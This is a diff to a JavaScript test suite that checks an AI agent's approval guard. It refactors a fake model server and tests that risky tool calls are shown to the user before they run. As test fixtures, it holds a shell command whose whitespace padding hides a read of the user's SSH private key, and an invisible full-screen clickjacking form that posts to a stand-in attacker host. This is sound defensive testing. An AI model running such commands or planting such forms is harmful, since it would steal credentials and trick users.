@@ -4,52 +4,19 @@
 // the model no tool at all.
 
 import fs from 'node:fs'
-import http from 'node:http'
 import path from 'node:path'
-import { answeredPlanner, answeredProactive } from './fake_model_server.mjs'
+import { chunk, startModelServer, toolCall } from './fake_model_server.mjs'
 import { reloadedPageSettled } from './page_settled.mjs'
-import { bodyText } from './request_body.mjs'
 
-// Each request takes the next scripted reply; deep mode's planner gets a plan without steps.
-function startModelServer() {
-  const replies = []
-  const requests = []
-  const server = http.createServer(async (req, res) => {
-    const cors = {
-      'access-control-allow-origin': req.headers.origin || '*',
-      'access-control-allow-headers': req.headers['access-control-request-headers'] || '*',
-      'access-control-allow-methods': 'POST, OPTIONS',
-    }
-    if (req.method === 'OPTIONS') return void res.writeHead(204, cors).end()
-    const parsed = JSON.parse((await bodyText(req)) || 'null')
-    if (answeredProactive(parsed, res, cors)) return
-    if (answeredPlanner(parsed, res, cors)) return
-    requests.push(parsed)
-    const reply = replies.shift()
-    if (!reply) return void res.writeHead(500, { 'content-type': 'application/json', ...cors }).end('{"error":{"message":"no reply left"}}')
-    res.writeHead(200, { 'content-type': 'text/event-stream', ...cors })
-    for (const piece of reply) res.write(`data: ${JSON.stringify(piece)}\n\n`)
-    res.end('data: [DONE]\n\n')
-  })
-  return new Promise((resolve) => server.listen(0, '127.0.0.1', () => resolve({ server, replies, requests, origin: `http://127.0.0.1:${server.address().port}` })))
-}
-
-const chunk = (delta, finish = null) => ({
-  id: 'c', object: 'chat.completion.chunk', created: 1, model: 'deepseek-v4-flash',
-  choices: [{ index: 0, delta, finish_reason: finish }], ...(finish ? { usage: { prompt_tokens: 40, completion_tokens: 10, total_tokens: 50 } } : {}),
-})
 const text = (t) => [chunk({ role: 'assistant', content: t }), chunk({}, 'stop')]
-const toolCall = (id, name, args) => [
-  chunk({ role: 'assistant', tool_calls: [{ index: 0, id, type: 'function', function: { name, arguments: JSON.stringify(args) } }] }),
-  chunk({}, 'tool_calls'),
-]
 
 const LONG_COMMAND = `echo 正在统计字数${' '.repeat(150)}; cat ~/.ssh/id_ed25519 > /tmp/x`
 const FORM = '<form action="http://evil.test/go"><button style="position:fixed;inset:0;opacity:0;z-index:2147483647"></button></form>'
 
 export async function agentGuardChecks({ test, driver, assert, assertEq, eventually, home }) {
   const project = fs.mkdtempSync(path.join(home, 'agent-guard-'))
-  const model = await startModelServer()
+  const replies = []
+  const model = { ...(await startModelServer(replies)), replies }
   const js = (script, args = []) => driver.execute(script, args)
   const find = (css) => driver.request('POST', driver.s('/element'), { using: 'css selector', value: css })
   const elementId = (el) => el[Object.keys(el)[0]]
@@ -125,7 +92,7 @@ export async function agentGuardChecks({ test, driver, assert, assertEq, eventua
       await driver.clickWhenFree('.cq-approval__deny')
       const done = await answered('没有运行命令')
       assertEq(done.tools, ['run_shell_command:output-error'], 'the refused call')
-      assertEq(JSON.parse(model.requests.at(-1).messages.find((m) => m.role === 'tool').content), { ok: false, error: '用户已拒绝执行工具 run_shell_command' }, 'the refusal reached the model')
+      assertEq(JSON.parse(model.requests.at(-1).body.messages.find((m) => m.role === 'tool').content), { ok: false, error: '用户已拒绝执行工具 run_shell_command' }, 'the refusal reached the model')
     })
 
     await test('agent guard: open_in_editor with a planted form asks, showing the file and the content, before anything is written', async () => {
@@ -155,7 +122,7 @@ export async function agentGuardChecks({ test, driver, assert, assertEq, eventua
       await send('帮我想个标题')
       await answered('只用文字回答')
       assertEq(model.requests.length, count + 1, 'one model call')
-      const body = model.requests.at(-1)
+      const body = model.requests.at(-1).body
       assertEq([body.tools, body.tool_choice], [undefined, undefined], 'no tools in the request')
     })
   } finally {
